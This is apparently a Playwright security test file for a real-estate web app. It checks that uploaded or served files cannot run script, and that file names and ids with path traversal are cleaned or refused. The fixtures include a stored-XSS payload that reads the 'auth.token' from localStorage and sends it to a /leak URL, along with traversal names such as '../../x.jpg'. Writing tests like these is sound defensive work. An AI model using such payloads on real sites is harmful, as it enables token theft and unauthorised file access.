import { readFile } from 'node:fs/promises';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { FIXTURE_ESTATES, FIXTURE_OWNERS } from '../estateFixtures';
import { appInBrowser } from './appInBrowser';

/** What a hostile file does once it runs as a page of the app: reads the token and reaches the app's window. */
const probe = (leakUrl: string) =>
  `var token = localStorage.getItem('auth.token');` +
  `try { window.opener.__ran = token || 'ran'; } catch (e) {}` +
  `fetch(${JSON.stringify(leakUrl)} + '?token=' + token, { mode: 'no-cors' });`;

const svg = (leakUrl: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="2" height="2"><script>${probe(leakUrl)}</script></svg>`;
const html = (leakUrl: string) => `<!doctype html><title>contract</title><script>${probe(leakUrl)}</script>`;

describe('files from the server or the picker in the built app', () => {
  const app = appInBrowser();
  const leakUrl = () => `${app.server.url}/leak`;
  const leaks = () => app.server.log.filter((r) => r.rawUrl.includes('/leak'));

  /** Signed in to the test server, on the detail of the estate S1. */
  async function estateDetail(): Promise<Page> {
    const { page } = await app.openApp({ 'server.baseUrl': app.server.url });
    await app.signIn(page);
    await page.getByRole('button', { name: 'املاک', exact: true }).click();
    await page.getByText('ملک S1').click();
    await page.getByText('مشخصات مالک').waitFor();
    return page;
  }

  function seedEstate(): number {
    const owners = app.server.seed('/estate-owners', FIXTURE_OWNERS);
    const [estate] = app.server.seed('/estates', [{ ...FIXTURE_ESTATES[0], owner: undefined, owner_id: owners[0].id }]);
    return estate.id;
  }

  async function pick(page: Page, files: Array<{ name: string; mimeType: string; buffer: Buffer }>): Promise<void> {
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: '+ افزودن عکس/فیلم' }).click();
    await (await chooser).setFiles(files);
  }

  it.each([
    ['an SVG picked as a photo', 'x.svg', 'picked'],
    ['a contract.pdf that the server serves as text/html', 'contract.pdf', 'served'],
  ] as const)('%s is saved by the browser as a download and runs nothing', async (_case, name, source) => {
    const estateId = seedEstate();
    if (source === 'served') {
      const bytes = Buffer.from(html(leakUrl())).toString('base64');
      app.server.seed('/estate-files', [{ estate_id: estateId, name, type: 'pdf', bytes, mime: 'text/html' }]);
    }
    const page = await estateDetail();
    const opened: Page[] = [];
    page.context().on('page', (other) => opened.push(other));
    const bytes = source === 'picked' ? svg(leakUrl()) : html(leakUrl());
    if (source === 'picked') {
      await pick(page, [{ name, mimeType: 'image/svg+xml', buffer: Buffer.from(bytes) }]);
      await page.getByText('فیلم و تصاویر (1)').waitFor();
    }
    // The types of the blobs the page hands out from here on.
    await page.evaluate(() => {
      const types: string[] = [];
      (window as unknown as { __blobTypes: string[] }).__blobTypes = types;
      const made = URL.createObjectURL.bind(URL);
      URL.createObjectURL = (blob: Blob | MediaSource) => {
        if (blob instanceof Blob) types.push(blob.type);
        return made(blob);
      };
    });
    const download = page.waitForEvent('download');
    await page.getByRole('button', { name, exact: true }).click();
    const saved = await download;
    expect(saved.suggestedFilename()).toBe(name);
    expect(await readFile(await saved.path(), 'utf8')).toBe(bytes);
    expect(await page.evaluate(() => (window as unknown as { __blobTypes: string[] }).__blobTypes)).toContain(
      'application/octet-stream',
    );
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
    expect(opened).toEqual([]);
    expect(leaks()).toEqual([]);
  });

  it('picked names go out as base names without controls, at most 120 characters, with a safe extension', async () => {
    seedEstate();
    const page = await estateDetail();
    const png = Buffer.from('png bytes');
    await pick(page, [
      { name: '../../x.jpg', mimeType: 'image/jpeg', buffer: png },
      { name: '..\\..\\evil.jpg', mimeType: 'image/jpeg', buffer: png },
      { name: `${'a'.repeat(300)}.jpg`, mimeType: 'image/jpeg', buffer: png },
      { name: '.htaccess', mimeType: 'image/png', buffer: png },
    ]);
    await page.getByText('فیلم و تصاویر (4)').waitFor();
    const [upload] = app.server.log.filter((r) => r.method === 'POST' && r.path === '/estate-files');
    expect([...upload.rawBody.matchAll(/filename="([^"]*)"/g)].map((m) => m[1])).toEqual([
      'x.jpg',
      'evil.jpg',
      `${'a'.repeat(116)}.jpg`,
      'htaccess.png',
    ]);
    // The grid fetches each new picture; those requests land in this test, not in the next one's log.
    const pictures = app.server.collection('/estate-files').map((file) => `/estate-files/${file.id}/download`);
    const fetched = () => new Set(app.server.log.map((r) => r.path).filter((path) => pictures.includes(path)));
    await expect.poll(() => fetched().size).toBe(pictures.length);
  });

  it('a file whose id is no whole number is never requested, and opens as unavailable', async () => {
    const estateId = seedEstate();
    const bytes = Buffer.from('x').toString('base64');
    const files = app.server.seed('/estate-files', [
      { estate_id: estateId, name: 'نما', type: 'png', bytes, mime: 'image/png' },
      { estate_id: estateId, name: 'سند', type: 'pdf', bytes, mime: 'application/pdf' },
    ]);
    for (const file of files) (file as { id: unknown }).id = `1/../../documents/estate-files/victim-${file.id}`;
    const page = await estateDetail();
    await page.getByText('فیلم و تصاویر (2)').waitFor();
    await page.getByRole('button', { name: 'سند', exact: true }).click();
    await page.getByText('برنامهای برای باز کردن این فایل پیدا نشد').waitFor();
    const asked = app.server.log.map((r) => r.rawUrl);
    expect(asked.filter((url) => url.includes('download') || url.includes('victim'))).toEqual([]);
  });
});
